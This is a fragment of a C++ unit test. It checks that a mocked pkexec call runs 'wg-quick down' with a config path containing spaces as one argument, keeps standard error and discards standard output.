  EXPECT_TRUE(result.exited);
  EXPECT_EQ(result.exit_code, 3);
  // Standard output is discarded even though the tool wrote some, while the error output is kept.
  EXPECT_EQ(result.out, "");
  EXPECT_EQ(result.err, "kept");
  auto calls = pkexec.calls();
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].args, (std::vector<std::string>{"wg-quick", "down", "/some path/with blank"}));
}

}  // namespace
